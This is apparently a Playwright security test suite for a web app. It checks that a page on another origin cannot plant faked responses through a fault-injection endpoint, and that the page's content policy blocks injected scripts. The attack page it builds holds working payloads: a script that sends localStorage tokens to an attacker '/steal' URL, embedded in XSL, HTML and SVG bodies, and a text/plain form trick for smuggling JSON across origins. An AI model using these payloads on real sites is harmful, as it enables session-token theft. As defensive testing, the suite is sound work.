// A page of another loopback origin, open beside the signed-in app, tries every way a browser gives
// it to plant a faked answer and then to read the app's storage through it; and a script injected
// into the app's own page is refused by the page's policy.
import { createServer, type IncomingMessage, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { apiPath } from './demoAnswers';
import {
  type BrowserSession,
  type DemoServer,
  launchBrowser,
  setFault,
  signIn,
  startDemoServer,
  watchContentPolicy,
} from './harness';
import { until } from './waits';

let server: DemoServer;
let session: BrowserSession;
let attacker: Server;
let attackerUrl = '';
/** Every request that reached the attacker's server: method, path and body. */
const received: string[] = [];

const storesPath = apiPath('stores');

// The faked answers the page tries to plant: each would run a script on the app's origin that sends
// the stored token home.
function fakedAnswers(home: string): object[] {
  const steal = `fetch('${home}/steal?t='+encodeURIComponent(JSON.stringify(localStorage)),{mode:'no-cors'})`;
  const xsl =
    '<?xml version="1.0"?><xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">' +
    `<xsl:template match="/"><html><body><script>${steal}</script></body></html></xsl:template></xsl:stylesheet>`;
  return [
    { path: storesPath, status: 200, contentType: 'text/xsl', body: xsl },
    { path: storesPath, status: 200, contentType: 'text/html', body: `<script>${steal}</script>` },
    { path: storesPath, status: 200, contentType: 'image/svg+xml', body: `<svg><script>${steal}</script></svg>` },
  ];
}

// JSON inside a script element: no "</script>" of a body may end the element early.
const inScript = (value: unknown) => JSON.stringify(value).replace(/</g, '\\u003c');

/** The attacker's page: fetch (cors and no-cors), a form and sendBeacon at every fault address it may guess. */
function attackPage(targets: string[], faults: object[]): string {
  return `<!doctype html><body><iframe name="sink"></iframe><script>
const targets = ${inScript(targets)};
const faults = ${inScript(faults)};
async function run() {
  for (const target of targets) {
    for (const fault of faults) {
      const body = JSON.stringify(fault);
      await fetch(target, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body }).catch(() => {});
      await fetch(target, { method: 'POST', headers: { 'Content-Type': 'application/json', 'X-Fault-Secret': 'guess' }, body }).catch(() => {});
      navigator.sendBeacon(target, new Blob([body], { type: 'text/plain' }));
      // A text/plain form whose one field and value spell the JSON body.
      const form = document.createElement('form');
      form.method = 'POST'; form.action = target; form.enctype = 'text/plain'; form.target = 'sink';
      const input = document.createElement('input');
      input.name = body.slice(0, -1) + ',"x":"'; input.value = '"}';
      form.append(input); document.body.append(form); form.submit(); form.remove();
      await new Promise((r) => setTimeout(r, 50));
    }
  }
  await fetch('/done', { method: 'POST' });
}
run();
</script></body>`;
}

const bodyOf = (req: IncomingMessage) =>
  new Promise<string>((resolve) => {
    let text = '';
    req.on('data', (c: Buffer) => {
      text += c.toString();
    });
    req.on('end', () => resolve(text));
  });

beforeAll(async () => {
  server = await startDemoServer();
  const appPort = new URL(server.url).port;
  attacker = createServer(async (req, res) => {
    received.push(`${req.method} ${req.url} ${await bodyOf(req)}`);
    if (req.url === '/attack') {
      const targets = [
        ...['/__faults', '/%5f_faults', '/%5F%5Ffaults', '/__FAULTS', '//__faults'].map((p) => `${server.url}${p}`),
        `http://localhost:${appPort}/%5f_faults`,
        `${server.faultsUrl}/__faults`,
      ];
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(attackPage(targets, fakedAnswers(attackerUrl)));
      return;
    }
    res.writeHead(204);
    res.end();
  });
  // Another loopback address: another origin and another site than the app's.
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.2', resolve));
  attackerUrl = `http://127.0.0.2:${(attacker.address() as AddressInfo).port}`;
  session = await launchBrowser();
  await signIn(session.page);
});

afterAll(async () => {
  await session?.close();
  await new Promise((resolve) => attacker?.close(resolve));
  await server?.stop();
});

const storedToken = (page: Page) =>
  page.evaluate(() => JSON.parse(localStorage.getItem('accessToken') ?? '""') as string);

it('plants no fault from a page of another origin, and the token stays home', async () => {
  const token = await storedToken(session.page);
  expect(token).not.toBe('');
  const tab = await session.context.newPage();
  await tab.goto(`${attackerUrl}/attack`);
  await until('the attack page to finish', () => received.some((line) => line.startsWith('POST /done')), 60_000);

  // The owner then opens the faked address on the app's origin, as the attack page would send them.
  const opened = await tab.goto(`${server.url}${storesPath}`);
  expect([opened?.status(), opened?.headers()['content-type']]).toEqual([401, 'application/json; charset=utf-8']);
  await tab.waitForTimeout(1000);
  expect(received.filter((line) => line.includes('/steal'))).toEqual([]);

  // The API answers the owner as before: nothing was planted.
  const stores = await fetch(`${server.url}${storesPath}`, { headers: { Authorization: `Bearer ${token}` } });
  expect([stores.status, stores.headers.get('content-type')]).toEqual([200, 'application/json; charset=utf-8']);
  expect(await stores.json()).toEqual(expect.arrayContaining([expect.objectContaining({ name: 'Café Lumière' })]));
  await tab.close();
});

it('refuses to fake an answer that a browser would render, whatever its spelling', async () => {
  for (const contentType of [
    'text/xsl',
    'TEXT/HTML; charset=utf-8',
    'application/xhtml+xml',
    'text/xml',
    'image/svg+xml',
  ]) {
    await expect(setFault(storesPath, { status: 200, contentType, body: '<x/>' })).rejects.toThrow(/answered 400/);
  }
});

it('runs no script injected into the app page, and reports it', async () => {
  const context = await session.browser.newContext();
  const checkPolicy = await watchContentPolicy(context);
  try {
    const page = await context.newPage();
    await page.goto(server.url);
    await page.getByText('Continue', { exact: true }).or(page.getByPlaceholder('Email')).first().waitFor();
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.body.append(script);
    });
    await until('the violation report', async () => {
      try {
        checkPolicy();
        return false;
      } catch (err) {
        expect(String(err)).toMatch(/script-src/);
        return true;
      }
    });
    expect(await page.evaluate(() => (window as { __injected?: boolean }).__injected)).toBeUndefined();
  } finally {
    await context.close();
  }
});
